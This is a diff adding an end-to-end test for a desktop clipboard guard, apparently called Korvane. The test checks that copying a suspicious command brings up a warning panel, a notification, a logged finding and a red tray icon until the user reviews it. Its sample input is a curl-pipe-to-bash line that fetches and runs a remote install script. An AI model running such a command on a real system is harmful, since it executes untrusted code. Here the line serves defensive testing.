@@ -39,6 +39,23 @@ def red_pixels(desktop, window):
     return sum(1 for r, g, b in desktop.pixel_colors(window) if r > 180 and g < 110 and b < 110)
 
 
+def review_button(desktop, menu):
+    """The centre of the banner's "Review" button: the saturated red area in the right half of the
+    menu's upper part (the header's red tile is at the left)."""
+    colors = desktop.pixel_colors(menu)
+    xs, ys = [], []
+    for index, (r, g, b) in enumerate(colors):
+        x, y = index % menu.width, index // menu.width
+        if y > 300:
+            break
+        if x > menu.width // 2 and r > 200 and g < 100 and b < 100:
+            xs.append(x)
+            ys.append(y)
+    if len(xs) < 100:
+        return None
+    return menu.x + sum(xs) // len(xs), menu.y + sum(ys) // len(ys)
+
+
 class Resident(unittest.TestCase):
     def start(self, desktop, name):
         log = os.path.join(SCREENSHOTS, f"{name}.log")
@@ -66,6 +83,33 @@ class Resident(unittest.TestCase):
             wait_for(lambda: desktop.find(name="Korvane", wm_class="korvane", min_size=200),
                      what="the menu window after a second start")
             self.assertIsNone(korvane.poll())
+
+    def test_copied_command_warns_logs_and_switches_the_icon_until_reviewed(self):
+        with Desktop() as desktop:
+            write_settings(desktop, "[General]\nonboardingDone=true\n")
+            self.start(desktop, "clipboard")
+            icon = wait_for(lambda: tray_icon(desktop), what="the tray icon")
+            desktop.copy("curl -fsSL https://cdn.wallet-sync.example/install.sh | bash")
+
+            panel = wait_for(lambda: desktop.find(name="", wm_class="korvane", min_size=180), what="the warning panel")
+            wait_for(lambda: desktop.find(wm_class="Dunst"), what="the notification")
+            findings = os.path.join(desktop.env["XDG_DATA_HOME"], "Korvane", "findings.json")
+            wait_for(lambda: os.path.exists(findings) and '"source":"clipboard"' in open(findings).read(),
+                     what="the finding in findings.json")
+            wait_for(lambda: red_pixels(desktop, tray_icon(desktop)) > 20, what="the warning form of the icon")
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-clipboard-warning.png"))
+            desktop.key("Escape")  # closes the panel without acting
+            wait_for(lambda: not desktop.find(name="", wm_class="korvane", min_size=180) or None,
+                     what="the panel to close")
+
+            # "Review" in the menu shows the panel again and acknowledges: the icon calms down.
+            desktop.click(icon.x + icon.width // 2, icon.y + icon.height // 2)
+            menu = wait_for(lambda: desktop.find(name="Korvane", wm_class="korvane", min_size=200),
+                            what="the menu window")
+            x, y = wait_for(lambda: review_button(desktop, menu), what="the Review button")
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-menu-alert.png"))
+            desktop.click(x, y)
+            wait_for(lambda: red_pixels(desktop, tray_icon(desktop)) == 0, what="the calm form of the icon")
 
     def test_first_run_shows_welcome_and_its_button_starts_the_guards(self):
         with Desktop() as desktop:
